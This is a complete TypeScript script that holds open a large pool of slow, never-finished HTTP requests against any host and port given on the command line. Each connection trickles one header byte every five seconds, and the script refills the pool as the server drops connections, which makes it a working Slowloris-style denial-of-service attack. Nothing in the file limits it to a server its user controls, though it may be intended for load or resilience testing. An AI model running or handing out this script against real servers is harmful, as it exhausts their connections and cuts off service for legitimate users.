import net from 'node:net';

// One address holding half-open requests: each connection sends the start of
// a request and then one more byte every 5 s, never the end of its headers.
// Prints how many are open, once a second.
const [host, portText, countText] = process.argv.slice(2);
const port = Number(portText);
const count = Number(countText);
const open = new Set<net.Socket>();
let made = 0;

function one(): Promise<void> {
  return new Promise((resolve) => {
    const socket = net.connect({ host, port });
    socket.on('connect', () => {
      open.add(socket);
      socket.write(`GET /config.json HTTP/1.1\r\nHost: ${host}:${port}\r\nX-Slow: `);
      resolve();
    });
    socket.on('error', () => resolve());
    socket.on('close', () => {
      open.delete(socket);
      resolve();
    });
  });
}

setInterval(() => {
  for (const socket of open) socket.write('a');
}, 5_000).unref();
setInterval(() => process.stdout.write(`${JSON.stringify({ made, open: open.size })}\n`), 1_000);
// Opened in waves, kept topped up to `count` as the stack closes them.
for (;;) {
  const wave: Promise<void>[] = [];
  while (open.size + wave.length < count && wave.length < 500) {
    made += 1;
    wave.push(one());
  }
  await Promise.all(wave);
  await new Promise((resolve) => setTimeout(resolve, wave.length === 0 ? 200 : 0));
}
